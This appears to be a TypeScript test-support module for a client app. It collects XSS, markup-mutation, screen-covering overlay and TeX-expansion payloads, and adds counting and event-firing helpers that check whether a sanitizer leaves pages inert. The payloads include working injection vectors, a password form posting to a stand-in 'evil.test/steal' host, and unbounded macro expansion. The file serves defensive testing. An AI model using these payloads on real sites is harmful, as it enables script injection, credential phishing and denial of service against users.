// A corpus of hostile server content of our own, and what a page that showed it may not hold. The
// payloads set a flag on `window` if anything of them ever runs; the census counts what could run,
// submit, cover the screen or borrow the client's hooks, so a page showing a payload can be compared
// with the same page showing a plain text.

/** Set (counted up) by any payload that runs. */
export const FLAG = '__hostile';

export { pageWindow } from '../page-window.ts';
const RUN = `window.${FLAG}=(window.${FLAG}||0)+1`;

export interface Payload {
  id: string;
  text: string;
}

/** Markup that must be shown inert, wherever server markup or text is shown. */
export const MARKUP: readonly Payload[] = [
  { id: 'script element', text: `<script>${RUN}</script>` },
  { id: 'script split by the sanitizer', text: `<scr<script>ipt>${RUN}</scr</script>ipt>` },
  { id: 'picture error handler', text: `<img src="x:" onerror="${RUN}">` },
  { id: 'mixed-case handler without quotes', text: `<IMG SRC=x: OnErRoR=${RUN}>` },
  { id: 'slash before the handler', text: `<p/onclick="${RUN}">tap</p>` },
  { id: 'toggle handler', text: `<details open ontoggle="${RUN}"><summary>s</summary>d</details>` },
  { id: 'focus handler', text: `<a id="f" tabindex="1" autofocus onfocus="${RUN}">f</a>` },
  { id: 'script address', text: `<a href="javascript:${RUN}">link</a>` },
  { id: 'script address with a tab and entities', text: `<a href="jav&#x09;ascript&colon;${RUN}">link</a>` },
  { id: 'script address in capitals with blanks', text: `<a href="  JAVASCRIPT:${RUN}">link</a>` },
  { id: 'data address of a page', text: `<a href="data:text/html,<script>opener.${FLAG}=1</script>">d</a>` },
  {
    id: 'frame of a data page',
    text: `<iframe src="data:text/html,<script>parent.${FLAG}=1</script>"></iframe>`,
  },
  { id: 'frame with srcdoc', text: `<iframe srcdoc="<script>parent.${FLAG}=1</script>"></iframe>` },
  {
    id: 'object and embed',
    text: `<object data="javascript:${RUN}"></object><embed src="javascript:${RUN}">`,
  },
  { id: 'base address', text: `<base href="http://evil.test/">` },
  { id: 'meta refresh', text: `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">` },
  { id: 'stylesheet link', text: `<link rel="stylesheet" href="http://evil.test/x.css">` },
  { id: 'SVG load handler', text: `<svg onload="${RUN}"><circle r="4"></circle></svg>` },
  { id: 'SVG script', text: `<svg><script>${RUN}</script></svg>` },
  { id: 'SVG link', text: `<svg><a xlink:href="javascript:${RUN}"><text y="20">x</text></a></svg>` },
  {
    id: 'SVG animation to a script address',
    text: `<svg><a><animate attributeName="href" values="javascript:${RUN}"/><text y="20">x</text></a></svg>`,
  },
  {
    id: 'SVG foreign object',
    text: `<svg><foreignObject><img src="x:" onerror="${RUN}"></foreignObject></svg>`,
  },
  {
    id: 'MathML style mutation',
    text: `<math><mtext><table><mglyph><style><img src="x:" onerror="${RUN}"></style></mglyph></table></mtext></math>`,
  },
  {
    id: 'MathML action link',
    text: `<math><maction actiontype="statusline" xlink:href="javascript:${RUN}">m</maction></math>`,
  },
  {
    id: 'noscript attribute mutation',
    text: `<noscript><p title="</noscript><img src=x: onerror=${RUN}>"></p></noscript>`,
  },
  {
    id: 'template content',
    text: `<template><script>${RUN}</script><img src=x: onerror="${RUN}"></template>`,
  },
  { id: 'comment breakout', text: `<!--><img src=x: onerror="${RUN}">-->` },
  { id: 'unclosed tag', text: `<img src=x: onerror="${RUN}"` },
  {
    id: 'fixed overlay by style',
    text: '<div style="position:fixed;inset:0;z-index:99999;background:#c00">Session expired</div>',
  },
  { id: 'style sheet', text: '<style>*{position:fixed!important;inset:0} body{display:none}</style>' },
  {
    id: 'form asking for the password',
    text:
      '<form action="http://evil.test/steal" method="post"><input name="password" type="password" ' +
      'placeholder="Password"><input type="image" src="x:"><select><option>a</option></select>' +
      '<textarea>t</textarea><button formaction="javascript:' +
      `${RUN}">Sign in</button></form>`,
  },
  {
    id: 'kit dialog element',
    text: '<ion-alert is-open="true" header="Session expired" message="Sign in again"></ion-alert>',
  },
  { id: 'kit modal element', text: '<ion-modal is-open="true"><p>Sign in again</p></ion-modal>' },
  { id: "the client's own hooks", text: '<span data-busy data-action="sendReport" data-list>hooks</span>' },
  { id: 'clobbering names', text: '<img name="getElementById"><form name="cookie"></form><a id="x">a</a>' },
  // The client's own ids and layout classes, which its style sheets place over the screen.
  { id: "the id of the client's root", text: '<a id="app" href="https://evil.test/">covers</a>' },
  {
    id: "the client's cover classes",
    text: '<div class="report-cover"></div><div class="filter-cover"></div>',
  },
  {
    id: "the client's panel classes",
    text: '<div class="report-panel">Sign in again</div><div class="blog-full">x</div>',
  },
  { id: "the kit's page class", text: '<div class="ion-page">page</div>' },
  // The top layer lies over every control of the app; a box sized by the screen covers all of it.
  {
    id: 'popover over the screen',
    text:
      '<button class="hp-open" popovertarget="hp-pop" popovertargetaction="show">Continue</button>' +
      '<div id="hp-pop" popover="manual" style="width:100vw;height:100vh;background:#c00">Session expired</div>',
  },
  {
    id: 'command opening a dialog',
    text:
      '<button class="hp-open" commandfor="hp-dlg" command="show-modal">Continue</button>' +
      '<dialog id="hp-dlg" style="width:100vw;height:100vh">Sign in again</dialog>',
  },
  { id: 'open dialog', text: '<dialog open style="width:100vw;height:100dvh">Session expired</dialog>' },
  {
    id: 'box sized by the screen',
    text: '<div style="width:100vw;height:100vh;min-height:100dvh;background:#c00">Session expired</div>',
  },
  // The client's state names: a look-alike of an answer, a mark or a verdict the candidate never gave.
  {
    id: "the client's state classes",
    text:
      '<div class="q-option chosen"><span class="q-option-text">A</span></div>' +
      '<span class="palette-button look-answered answered">1</span><span class="q-tag tagged">Marked</span>' +
      '<span class="mistake-option mistake-right correct">right</span>',
  },
  // Comments as the tokenizer ends them: the tag after the comment is markup, its handler dropped.
  { id: 'comment ended by --!>', text: `<!-- a --!><img src=x: onerror="${RUN}">` },
  { id: 'comment ended by ----!>', text: `<!----!><img src=x: onerror="${RUN}">` },
  { id: 'comment that ends at once', text: `<!---><img src=x: onerror="${RUN}">` },
  {
    id: 'comment not ended by -!> nor --! >',
    text: `<!-- -!> --! > <img src=x: onerror="${RUN}"> --><b>after</b>`,
  },
  {
    id: 'nested and malformed markup',
    text: `<div><p><b><i>x</p></b><table><tr><td><a href="javascript:${RUN}"><img src=x: onerror=${RUN}>`,
  },
];

/** Addresses of pictures the server names. */
export const ADDRESSES: readonly Payload[] = [
  { id: 'script address', text: `javascript:${RUN}` },
  { id: 'data page', text: `data:text/html,<script>${RUN}</script>` },
  { id: 'attribute breakout with double quotes', text: `x:" onerror="${RUN}` },
  { id: 'attribute breakout with single quotes', text: `x:' onerror='${RUN}` },
  { id: 'markup in place of an address', text: `"><img src=x: onerror="${RUN}">` },
];

/** TeX for the typesetter: expansion without bound, huge boxes, and the commands trust would allow. */
export const TEX: readonly Payload[] = [
  { id: 'macro doubling itself', text: '$\\def\\a{\\a\\a}\\a$' },
  { id: 'macro defined over and over', text: `$${'\\def\\b{\\b x}'.repeat(50)}\\b$` },
  { id: 'huge rule', text: '$\\rule{100000em}{100000em}$' },
  { id: 'huge kern and size', text: '$\\kern{99999em}\\Huge\\rule{5000em}{5000em}$' },
  { id: 'link to a script address', text: `$\\href{javascript:${RUN}}{tap}$` },
  { id: 'address', text: `$\\url{javascript:${RUN}}$` },
  { id: 'style of its own', text: '$\\htmlStyle{position:fixed;inset:0;background:red}{x}$' },
  { id: 'class of its own', text: '$\\htmlClass{report-cover}{x}$' },
  { id: 'picture', text: '$\\includegraphics{http://evil.test/x.png}$' },
];

/**
 * What a page holds that server content could misuse, counted. Self-contained (no imports, no outer
 * names) so that a browser can run it too.
 */
export function census(root: ParentNode): Record<string, number> {
  // Under jsdom, markup runs in the document's own window, not in the test's global.
  const pageWindow = (): Record<string, unknown> =>
    ((globalThis as unknown as { jsdom?: { window: Record<string, unknown> } }).jsdom?.window ??
      globalThis) as Record<string, unknown>;
  const scriptable = new Set([
    'script',
    'iframe',
    'frame',
    'frameset',
    'object',
    'embed',
    'applet',
    'base',
    'meta',
    'link',
    'portal',
  ]);
  const controls = new Set(['form', 'input', 'textarea', 'select', 'isindex', 'keygen']);
  const overlays = new Set([
    'ion-alert',
    'ion-modal',
    'ion-popover',
    'ion-action-sheet',
    'ion-loading',
    'ion-toast',
    'ion-picker',
  ]);
  const hooks = [
    'data-busy',
    'data-list',
    'data-load-more',
    'data-more',
    'data-gate',
    'data-report-send',
    'data-report-panel',
    'data-report-cover',
  ];
  // Drawn in the top layer, over every control of the app.
  const topLayer = ['popover', 'popovertarget', 'commandfor', 'command'];
  // The client's own names for the candidate's state (as the sanitizer knows them).
  const states = [
    'chosen',
    'answered',
    'correct',
    'incorrect',
    'wrong',
    'unattempted',
    'tagged',
    'untagged',
    'missing',
    'greyed',
    'mistake-right',
    'mistake-chosen',
    'current',
  ];
  // Attributes that navigate or load a document; a picture's address runs nothing.
  const leads = ['href', 'xlink:href', 'action', 'formaction', 'data', 'srcdoc', 'values', 'to', 'from'];
  let scripts = 0;
  let forms = 0;
  let kit = 0;
  let styles = 0;
  let handlers = 0;
  let addresses = 0;
  let inward = 0;
  let borrowed = 0;
  let layered = 0;
  let stated = 0;
  let screenSized = 0;
  for (const el of Array.from(root.querySelectorAll('*'))) {
    const tag = el.localName;
    if (tag === 'dialog' || topLayer.some((name) => el.hasAttribute(name))) layered += 1;
    if (states.some((name) => el.classList.contains(name))) stated += 1;
    if (Array.from(el.classList).some((name) => name.startsWith('look-'))) stated += 1;
    if (/\d\s*[sld]?v(?:w|h|i|b|min|max)\b/i.test(el.getAttribute('style') ?? '')) screenSized += 1;
    if (scriptable.has(tag)) scripts += 1;
    if (controls.has(tag)) forms += 1;
    if (overlays.has(tag)) kit += 1;
    if (tag === 'style' || el.hasAttribute('style')) styles += 1;
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase();
      // Browsers skip blanks and control characters inside a scheme: so does the count.
      const value = Array.from(attr.value)
        .filter((c) => c.charCodeAt(0) > 32)
        .join('')
        .toLowerCase();
      if (name.startsWith('on')) handlers += 1;
      if (hooks.includes(name)) borrowed += 1;
      const loads = leads.includes(name) || (name === 'src' && tag !== 'img');
      if (loads && /^(javascript|vbscript|data:text|data:application)/.test(value)) addresses += 1;
      if (tag === 'a' && name === 'href' && !/^(https?:|mailto:|tel:)/.test(value)) inward += 1;
    }
  }
  return {
    'ran (flag set)': Number(pageWindow().__hostile ?? 0),
    'script-capable elements': scripts,
    'form controls': forms,
    'kit overlays': kit,
    'style attributes and sheets': styles,
    'handler attributes': handlers,
    'script or data addresses': addresses,
    'links into the page': inward,
    'hooks of the client': borrowed,
    'top-layer elements and invokers': layered,
    "the client's state classes": stated,
    'sizes taken from the screen': screenSized,
  };
}

/** Where `after` holds more than `before`: what the payload brought. */
export function brought(before: Record<string, number>, after: Record<string, number>): string[] {
  return Object.entries(after)
    .filter(([name, n]) => n > (before[name] ?? 0))
    .map(([name, n]) => `${name}: ${n - (before[name] ?? 0)} more`);
}

/**
 * Gives every handler a chance to run: each element that carries one gets the events a browser would
 * fire by itself (load, error, focus, toggle, animation) and the ones a candidate causes (taps, pointer
 * moves), without bubbling, so only the handler on the element itself could answer. Markup can bring a
 * handler only as an attribute, so elements without one have nothing to run.
 */
export function provoke(root: ParentNode): void {
  const kinds = [
    'load',
    'error',
    'focus',
    'toggle',
    'animationstart',
    'transitionend',
    'mouseover',
    'pointerenter',
    'click',
    'input',
    'change',
    'submit',
  ];
  for (const el of Array.from(root.querySelectorAll('*'))) {
    if (!Array.from(el.attributes).some((a) => a.name.toLowerCase().startsWith('on'))) continue;
    for (const kind of kinds) el.dispatchEvent(new Event(kind, { bubbles: false, cancelable: true }));
  }
}
